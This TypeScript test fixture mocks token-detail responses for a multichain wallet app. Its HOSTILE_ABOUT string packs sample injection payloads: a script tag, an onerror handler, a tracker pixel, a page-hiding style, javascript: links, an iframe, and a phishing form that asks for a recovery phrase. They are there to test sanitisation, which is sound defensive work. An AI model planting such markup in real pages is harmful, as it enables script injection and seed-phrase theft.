// Token details of the stand-in backend (`/multichain/assets/:key`): market statistics, the creator's
// description and links. Coins are looked up by their upper-cased symbol, CW20 tokens by their
// contract address as it stands.
import { TOKENS, type NetworkName, type Titles } from './fixtures';

interface DetailsFixture {
  statistics: Record<string, string | number>;
  links: { name: string; url: string; platform: string }[];
  about: Titles;
}

const [WNDL, QUARN] = TOKENS.mainnet;
const [DEVT] = TOKENS.devnet;

/** A description that a careless or hostile token creator could write: the app must show its text
 *  only (no script, handler, style, form, frame, plain-http image or javascript link). */
export const HOSTILE_ABOUT =
  '<p>Wendle is the <b>farming token</b> of the Wendle pools.</p>' +
  '<script>window.__aboutScript = true</script>' +
  '<img src="http://tracker.orvane.example/pixel.png" alt="tracker">' +
  '<img src="x" onerror="window.__aboutOnerror = true">' +
  '<style>body { display: none }</style>' +
  '<p style="position:fixed;inset:0;background:red">Styled</p>' +
  '<form action="https://phish.orvane.example"><input name="seed" placeholder="Your recovery phrase"><button>Claim</button></form>' +
  '<iframe src="https://phish.orvane.example"></iframe>' +
  '<p><a href="javascript:window.__aboutLink = true">Claim the airdrop</a> · ' +
  '<a href="https://wendle.orvane.io/about">Read more</a></p>';

const BY_SYMBOL: Record<string, DetailsFixture> = {
  ORV: {
    statistics: {
      marketCapitalization: '$ 2 450 000.5',
      mined: 9_800_000,
      maxSupply: 21_000_000,
      volume24h: '$ 120 000',
      holders: 15320,
      priceMin: 0.24,
      priceMax: 0.26,
    },
    links: [{ name: 'website', url: 'https://orvane.io', platform: 'Website' }],
    about: { en: 'ORV is the native coin of the Orvane chain.', ru: 'ORV — основная монета сети Orvane.' },
  },
  KIV: {
    statistics: {
      priceInOrv: 2,
      price: 0.5,
      marketCapitalization: 1_250_000,
      mined: 2_500_000,
      maxSupply: 0,
      volume24h: 40_000,
      holders: 5400,
    },
    links: [{ name: 'website', url: 'https://kiv.orvane.io', platform: 'Website' }],
    about: { en: 'KIV is the reward coin of the Orvane partnership program.' },
  },
  TRX: {
    statistics: {
      marketCapitalization: 10_500_000_000,
      mined: 87_000_000_000,
      maxSupply: 0,
      volume24h: '$ 310 000 000',
      holders: 250_000_000,
    },
    links: [{ name: 'website', url: 'https://tron.network', platform: 'Website' }],
    about: { en: 'TRX is the coin of the Tron network.' },
  },
};

const BY_CONTRACT: Record<string, DetailsFixture> = {
  [WNDL.address]: {
    statistics: {
      priceInOrv: 0.12,
      price: 0.03,
      marketCapitalization: 3_000_000,
      mined: 100_000_000,
      maxSupply: 150_000_000,
      volume24h: 25_000,
      holders: 842,
    },
    links: [
      { name: 'website', url: 'https://wendle.orvane.io', platform: 'Website' },
      { name: 'telegram', url: 'https://t.me/wendle_orvane', platform: 'Telegram' },
      { name: 'claim', url: 'javascript:window.__linkScript = true', platform: 'Claim' },
    ],
    about: { en: HOSTILE_ABOUT },
  },
  [QUARN.address]: {
    // statistics as a careless indexer writes them: a comma is not a number, nor is a word
    statistics: {
      price: 3.2,
      marketCapitalization: '$ 16 800 000',
      mined: '1,234',
      maxSupply: 'unlimited',
      volume24h: '$ 1 234.5',
      holders: '1 234',
    },
    links: [],
    about: { en: '' },
  },
  [DEVT.address]: {
    statistics: {
      priceInOrv: 1,
      marketCapitalization: 0,
      mined: 1_000_000,
      maxSupply: 0,
      volume24h: 0,
      holders: 3,
    },
    links: [],
    about: { en: '<p>A token of the devnet.</p>' },
  },
};

function emptyStatistics() {
  return {
    marketCapitalization: 0,
    mined: 0,
    maxSupply: 0,
    volume24h: 0,
    holders: 0,
    priceMin: 0,
    priceMax: 0,
  };
}

/** The details reply of an asset key on a network; an unknown key has empty details. */
export function holdingDetails(key: string, lang: string, network: NetworkName = 'mainnet') {
  const contract = BY_CONTRACT[key];
  const onNetwork = contract && TOKENS[network].some((t) => t.address === key);
  const entry = onNetwork ? contract : contract ? undefined : BY_SYMBOL[key.toUpperCase()];
  if (!entry) return { statistics: emptyStatistics(), links: [], about: '' };
  const token = TOKENS[network].find((t) => t.address === key);
  return {
    symbol: token ? token.symbol : key.toUpperCase(),
    logo: token?.logo ?? '',
    statistics: { ...entry.statistics },
    links: entry.links.map((l) => ({ ...l })),
    about: entry.about[lang] ?? entry.about.en ?? '',
  };
}
